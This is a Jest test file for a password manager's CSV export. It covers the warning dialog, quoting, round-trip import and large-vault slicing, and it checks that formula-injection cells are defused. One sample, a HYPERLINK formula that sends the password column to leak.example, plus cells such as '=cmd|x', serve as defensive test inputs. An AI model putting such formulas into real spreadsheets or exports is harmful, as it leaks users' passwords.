import { card, login, note } from '../../test-support/items';
import { largeVault } from '../../test-support/large-vault';
import { readImportFile } from '../import/read-import';
import type { VaultItem } from '../vault/vault-item';
import { CSV_WARNING, csvWarningButtons, exportCsv } from './csv-export';

const HEADER = 'name,url,username,password,note';

describe('the CSV export', () => {
  it('is warned of first, with a way back and a destructive "Export"', () => {
    const exportNow = jest.fn();
    const cancel = jest.fn();
    expect(CSV_WARNING).toMatchObject({ type: 'warning', title: 'Unencrypted Export' });
    const buttons = csvWarningButtons(exportNow, cancel);
    expect(buttons.map(({ text, style }) => [text, style])).toEqual([['Cancel', 'cancel'], ['Export', 'destructive']]);
    // The buttons are reached by position: index 1 is "Export", so swapping them would call
    // `cancel` here and fail.
    buttons[1].onPress?.();
    expect(exportNow).toHaveBeenCalledTimes(1);
    expect(cancel).not.toHaveBeenCalled();
  });

  it.each([
    ['a plain field', 'plain', 'plain'],
    ['a comma', 'a,b', '"a,b"'],
    ['a quote', 'say "hi"', '"say ""hi"""'],
    ['a carriage return', 'a\rb', '"a\rb"'],
    ['a line feed', 'a\nb', '"a\nb"'],
    ['a leading "=", unchanged', '=HYPERLINK("x")', '"=HYPERLINK(""x"")"'],
    ['a leading "=" alone, unchanged and unquoted', '=1+1', '=1+1'],
    ['a leading "+", "-" and "@", unchanged', '+-@x', '+-@x'],
    ['an empty field', '', ''],
  ])('writes %s', async (_, password, written) => {
    // The comma after the password ends that field and leaves the note empty. Quoting depends on
    // what a field holds, not on its first character: `=HYPERLINK("x")` is quoted for its inner
    // quotes, `=1+1` is not.
    expect(await exportCsv([login({ name: 'N', url: 'u', email: 'e', password })])).toBe(`${HEADER}\r\nN,u,e,${written},\r\n`);
  });

  // A spreadsheet runs such a cell; in the name column it could send column D, the password, away.
  const LEAK = '=HYPERLINK("http://leak.example/?"&D2,"Open")';
  it.each([
    ['"="', LEAK, `"'=HYPERLINK(""http://leak.example/?""&D2,""Open"")"`, `"=HYPERLINK(""http://leak.example/?""&D2,""Open"")"`],
    ['"+"', '+1+1', "'+1+1", '+1+1'],
    ['"-"', '-2+3', "'-2+3", '-2+3'],
    ['"@"', '@SUM(A1)', "'@SUM(A1)", '@SUM(A1)'],
    ['a tab', '\t=1+1', "'\t=1+1", '\t=1+1'],
    ['a carriage return', '\r=1+1', `"'\r=1+1"`, '"\r=1+1"'],
    ['a formula sign further in, unchanged', 'a=1', 'a=1', 'a=1'],
  ])('defuses a cell that starts with %s in the name, URL, user name and note; the password stays exact', async (_, text, defused, password) => {
    const written = await exportCsv([login({ name: text, url: text, email: text, password: text, notes: text })]);
    expect(written).toBe(`${HEADER}\r\n${defused},${defused},${defused},${password},${defused}\r\n`);
  });

  it('tells the whole risk before the export', () => {
    expect(CSV_WARNING.message).toBe(
      "Anyone who opens this file can read every password in it. Cards and notes are not included. Don't open this file in a spreadsheet app. Import it into the other manager and delete it afterwards.",
    );
  });

  it('writes only the header for a vault of cards and notes, and leaves them out beside logins', async () => {
    expect(await exportCsv([])).toBe(`${HEADER}\r\n`);
    expect(await exportCsv([card(), note()])).toBe(`${HEADER}\r\n`);
    expect(await exportCsv([card(), note(), login({ name: 'A', url: '', email: '', password: 'p' })])).toBe(`${HEADER}\r\nA,,,p,\r\n`);
  });

  it('never writes a login\'s history or stamps', async () => {
    const stamp = '1750000000000-000000-0123456789abcdef';
    const record = { field: 'password', value: 'earlier-secret', stamp, at: 1_750_000_000_001, by: '0123456789abcdef', kind: 'edit' as const };
    const edited = login({ name: 'A', url: '', email: '', password: 'p', born: stamp, stamps: { password: stamp }, history: [record] });
    expect(await exportCsv([edited])).toBe(`${HEADER}\r\nA,,,p,\r\n`);
  });

  it('puts the one-time code key on the note’s last line', async () => {
    const withCode = { ...login({ name: 'A', url: '', email: '', password: 'p', notes: 'first' }), totp: 'otpauth://totp/A?secret=AB' } as VaultItem;
    const alone = { ...login({ name: 'B', url: '', email: '', password: 'p' }), totp: 'JBSWY3DP' } as VaultItem;
    // The first note becomes two lines, so it is quoted; the second is the key's line alone and
    // needs no quotes. The break inside the note is a bare `\n`, while rows end in `\r\n`.
    expect(await exportCsv([withCode, alone])).toBe(`${HEADER}\r\nA,,,p,"first\notpauth: otpauth://totp/A?secret=AB"\r\nB,,,p,otpauth: JBSWY3DP\r\n`);
  });

  it('reads back through the import as the same logins, field for field', async () => {
    const logins: VaultItem[] = [
      login({ id: '1', name: 'Mail, "work"', email: 'ada@example.com', password: '=cmd|x', url: 'https://mail.example', notes: 'two\r\nlines' }),
      { ...login({ id: '2', name: 'Bank', email: ' spaced ', password: 'a"b,c\nd', url: 'bank.example', notes: '' }), totp: 'otpauth://totp/Bank?secret=JBSWY3DP' } as VaultItem,
      { ...login({ id: '3', name: 'Код', email: 'ü', password: 'ü', url: '', notes: 'note\nmore' }), totp: 'JBSWY3DP' } as VaultItem,
      card(),
    ];
    // The reader takes a file's bytes, so the text is encoded first.
    const read = await readImportFile(new TextEncoder().encode(await exportCsv(logins)));
    expect(read.source).toBe('a Chrome or Edge file');
    expect(read.unreadable).toEqual([]);
    expect(read.entries).toEqual(
      logins
        .filter((item) => item.type === 'password')
        .map((item) =>
          expect.objectContaining({
            title: item.name,
            username: item.type === 'password' ? item.email : '',
            password: item.type === 'password' ? item.password : '',
            urls: item.type === 'password' && item.url !== '' ? [item.url] : [],
            notes: item.notes,
            totp: (item as { totp?: string }).totp ?? '',
          }),
        ),
    );
  });

  it('writes a large vault in slices, the same text as in one piece', async () => {
    const vault = largeVault({ logins: 5_000, cards: 10 });
    const pause = jest.fn(async () => undefined);
    const sliced = await exportCsv(vault, { pause });
    // Cards are filtered out before slicing. With 2,000 logins to a slice, 5,000 make slices
    // starting at 0, 2,000 and 4,000, and the pauses before the last two give 2 calls.
    expect(pause.mock.calls.length).toBeGreaterThan(1);
    expect(sliced).toBe(await exportCsv(vault));
    // One header and 5,000 rows. The filter drops the empty piece that `split` leaves after the
    // final line break.
    expect(sliced.split('\r\n').filter((line) => line !== '')).toHaveLength(5_001);
  });
});
